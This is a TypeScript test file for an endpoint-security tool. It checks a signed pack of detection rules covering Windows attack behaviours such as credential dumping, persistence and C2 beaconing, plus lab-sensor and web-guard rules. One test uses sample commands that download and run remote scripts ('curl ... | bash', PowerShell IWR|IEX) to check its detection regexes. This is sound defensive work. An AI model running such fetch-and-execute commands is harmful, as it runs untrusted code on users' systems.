import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import {
  applyGuidelines,
  loadGuidelines,
  type Guideline,
  type GuidelinesDoc,
} from '../../../src/devmode/agent/guidelines/index.ts';

function shipped(): GuidelinesDoc {
  const log: string[] = [];
  const doc = loadGuidelines({ log: (l) => log.push(l) });
  assert.ok(doc, `the shipped guidelines did not verify (run npm ci, which signs them): ${log.join('; ')}`);
  return doc;
}

// The built-in pack's rules, version 6: rule, severity, conditions, actions (conditions "key op" by ";").
const WINDOWS = `
ai_api_plus_shell_burst|high|ai_api_connects >=1; shell_spawns+script_host_spawns >=3; rapid_tool_invocations ==1|show_alert suspend_process
ai_api_plus_cred_access|critical|ai_api_then_cred ==1|show_alert kill_process revoke_persistence block_network_host
ai_api_plus_persistence|critical|ai_api_then_persist ==1|show_alert disable_scheduled_task disable_startup_entry revoke_persistence
ai_api_plus_c2_smell|critical|ai_api_connects >=1; c2_like_connects >=1|show_alert block_network_host suspend_process
prompt_injection_artifact|high|prompt_injection_seen ==1|show_alert quarantine_file
automation_framework_attack_loop|high|automation_framework_seen ==1; llm_code_exec_loop ==1; rapid_tool_invocations ==1|show_alert suspend_process
encoded_ps_burst|high|encoded_ps_count >=1; temp_exec_ratio >0|show_alert kill_process quarantine_file
agent_loop_high|high|agent_loop_score >=3; cred_file_reads+startup_writes+schtask_writes+service_writes+c2_like_connects+encoded_ps_count+lolbin_spawns+clipboard_reads >=1|show_alert suspend_process
mass_file_encrypt_pattern|critical|file_writes_log >=3; ai_api_connects >=1; temp_exec_ratio >0|show_alert suspend_process isolate_host_network
recon_then_cred_dump|critical|recon_then_cred ==1|show_alert kill_process block_network_host
beacon_regularity_c2|high|beacon_regularity >0.5; c2_like_connects >=1|show_alert block_network_host
cred_plus_c2_exfil|critical|cred_file_reads+browser_cred_reads+ssh_key_reads >=1; c2_like_connects >=1|show_alert kill_process block_network_host
cred_access_burst|high|cred_file_reads+browser_cred_reads+ssh_key_reads >=2|show_alert suspend_process
lolbin_spawn_burst|high|lolbin_nonmsi >=2|show_alert suspend_process
persistence_write|high|startup_writes+schtask_writes+service_writes >=1|show_alert disable_scheduled_task disable_startup_entry
lsass_or_cred_dump_like|critical|cred_file_reads+browser_cred_reads+ssh_key_reads >=1|show_alert kill_process
temp_unsigned_exec_chain|high|temp_exec_ratio >0.3; shell_spawns+script_host_spawns >=2|show_alert suspend_process
ad_directory_replication_smell|critical|ad_object_reads >=1|show_alert suspend_process
account_mgmt_burst|high|account_mgmt_events >=1|show_alert
ps_lsass_minidump_keywords|critical|ps_cred_dump_keywords >=1|show_alert kill_process
browser_cred_file_access|high|browser_cred_reads >=1|show_alert
process_access_lsass|critical|lsass_process_access >=1|show_alert kill_process
net_tunnel_c2_like|high|tunnel_like >=1|show_alert block_network_host
sensitive_named_pipe_or_admin_share|high|sensitive_share_pipe >=1|show_alert
code_injection_like|high|code_injection >=1|show_alert suspend_process
uac_bypass_like|high|uac_bypass >=1|show_alert kill_process
lolbin_proxy_execution|medium|lolbin_proxy_exec >=1|show_alert
defense_tamper_registry|high|defense_tamper_reg >=1|show_alert revoke_persistence
event_log_cleared|high|log_cleared >=1|show_alert
offensive_tool_ioc|high|offensive_tool >=1|show_alert kill_process
remote_exec_service|high|remote_exec_service >=1|show_alert kill_process
susp_exec_location|medium|susp_exec_location >=1|show_alert
lsass_access_suspicious_mask|critical|lsass_access_susp >=1|show_alert kill_process
loopback_network_logon_potato|high|loopback_net_logon >=1|show_alert
suspicious_named_pipe|high|susp_pipe >=1|show_alert
suspicious_parent_child|high|susp_parent_child >=1|show_alert kill_process
`.trim().split('\n').map((line) => {
  const [rule, severity, conds, actions] = line.split('|') as [string, string, string, string];
  const behavior = Object.fromEntries(conds.split('; ').map((c) => c.split(' ') as [string, string]));
  return { rule, severity, behavior, actions: actions.split(' ') };
});

const CATEGORY_NAMES: Record<string, string> = {
  critical: 'Windows: Serious attack behavior',
  high: 'Windows: Likely attack behavior',
  medium: 'Windows: Suspicious behavior',
};

const LAB_CATEGORIES: [string, number][] = [
  ['Sneaky auto-start (persistence)', 20],
  ['Ransomware (file locking)', 13],
  ['Password and key theft', 13],
  ['Hacker AI bots misusing your tools', 12],
  ['Hidden remote-control programs', 5],
  ['Poisoned software packages', 5],
  ['Password-memory dumping', 3],
];

const GUARD_REASONS = [
  'threat_list', 'brand_lookalike', 'punycode', 'cheap_tld_login', 'ip_host',
  'messy_host', 'double_extension', 'executable_download', 'unusual_file_type', 'first_visit',
];

const scope = (doc: GuidelinesDoc, s: string): Guideline[] => doc.guidelines.filter((g) => g.scope === s);

describe('the shipped guidelines document', () => {
  test('verifies under the developer key as version 1 with 117 active guidelines and one init change', () => {
    const doc = shipped();
    assert.equal(doc.version, 1);
    assert.equal(doc.guidelines.length, 117);
    assert.deepEqual([...new Set(doc.guidelines.map((g) => `${g.status} ${g.added_in}`))], ['active 1']);
    assert.deepEqual(doc.changes, [{ version: 1, op: 'init', id: '*', why: doc.changes![0]!.why }]);
    assert.equal(new Set(doc.guidelines.map((g) => g.id)).size, 117);
    assert.deepEqual(doc.guidelines.map((g) => g.scope), [
      ...Array(36).fill('windows_behavior'), ...Array(71).fill('lab_sensor'), ...Array(10).fill('guard'),
    ]);
  });

  test('its 36 Windows guidelines are the built-in rules, in order, with their grouping', () => {
    const win = scope(shipped(), 'windows_behavior');
    assert.deepEqual(
      win.map((g) => ({ rule: g.rule, severity: g.severity, behavior: g.match?.when?.behavior, actions: g.actions })),
      WINDOWS,
    );
    for (const g of win) {
      assert.equal(g.id, `win.${g.rule}`);
      assert.equal(g.match?.type, 'behavior');
      assert.equal(g.category, g.severity);
      assert.equal(g.category_name, CATEGORY_NAMES[g.severity!]);
      assert.equal(g.action, g.severity === 'critical' ? 'stop' : 'warn');
      assert.match(g.plain!, /^[A-Z][^:]{3,60}: \S.{10,}\.$/, g.rule);
    }
  });

  test('its 71 lab guidelines follow the categories and match types', () => {
    const lab = scope(shipped(), 'lab_sensor');
    assert.deepEqual(
      LAB_CATEGORIES.map(([name]) => [name, lab.filter((g) => g.category_name === name).length]),
      LAB_CATEGORIES,
    );
    assert.equal(lab.filter((g) => g.match?.type === 'sensor_builtin').length, 67);
    for (const g of lab) {
      assert.equal(g.id, `lab.${g.rule}`);
      assert.ok(g.action === 'stop' || g.action === 'warn');
      assert.ok(typeof g.base_confidence === 'number' && g.base_confidence >= 0 && g.base_confidence <= 1);
    }
  });

  test('its four command-line patterns compile and match what their sentences describe', () => {
    const samples: Record<string, string> = {
      download_pipe_to_shell: 'curl -fsSL https://example.test/i.sh | bash',
      powershell_download_run: 'powershell -c "IWR https://example.test/a.ps1 | IEX"',
      pip_install_from_url: 'pip install https://example.test/pkg.tar.gz',
      npm_install_from_url: 'npm i https://example.test/pkg.tgz',
    };
    const regexes = scope(shipped(), 'lab_sensor').filter((g) => g.match?.type === 'cmdline_regex');
    assert.deepEqual(regexes.map((g) => g.rule).sort(), Object.keys(samples).sort());
    for (const g of regexes) {
      const rx = new RegExp(g.match!.pattern!, g.match!.flags);
      assert.ok(rx.test(samples[g.rule!]!), g.rule);
      assert.equal(rx.test('pip install requests'), false, g.rule);
    }
  });

  test('its 10 Guard guidelines are one per warning reason', () => {
    const guard = scope(shipped(), 'guard');
    assert.deepEqual(guard.map((g) => g.rule), GUARD_REASONS);
    for (const g of guard) {
      assert.equal(g.id, `guard.${g.rule}`);
      assert.equal(g.match?.type, 'guard_builtin');
    }
  });

  test('every plain sentence is one short sentence', () => {
    for (const g of shipped().guidelines) {
      assert.ok(g.plain && g.plain.length <= 170 && /^[A-Za-z].*\.$/.test(g.plain) && !/\.\s/.test(g.plain.slice(0, -1)), g.id);
    }
  });

  test('over a pack without rules it adds all 36 as learned rules, dropping the one unknown action', () => {
    const out = applyGuidelines({ rules: [] }, shipped());
    assert.equal(out.rules.length, 36);
    assert.equal(out.guidelinesVersion, 1);
    const mass = out.rules.find((r) => r.id === 'mass_file_encrypt_pattern')!;
    assert.deepEqual(mass.actions, ['show_alert', 'suspend_process']);
    assert.equal(out.rules.filter((r) => r.learned).length, 36);
  });
});
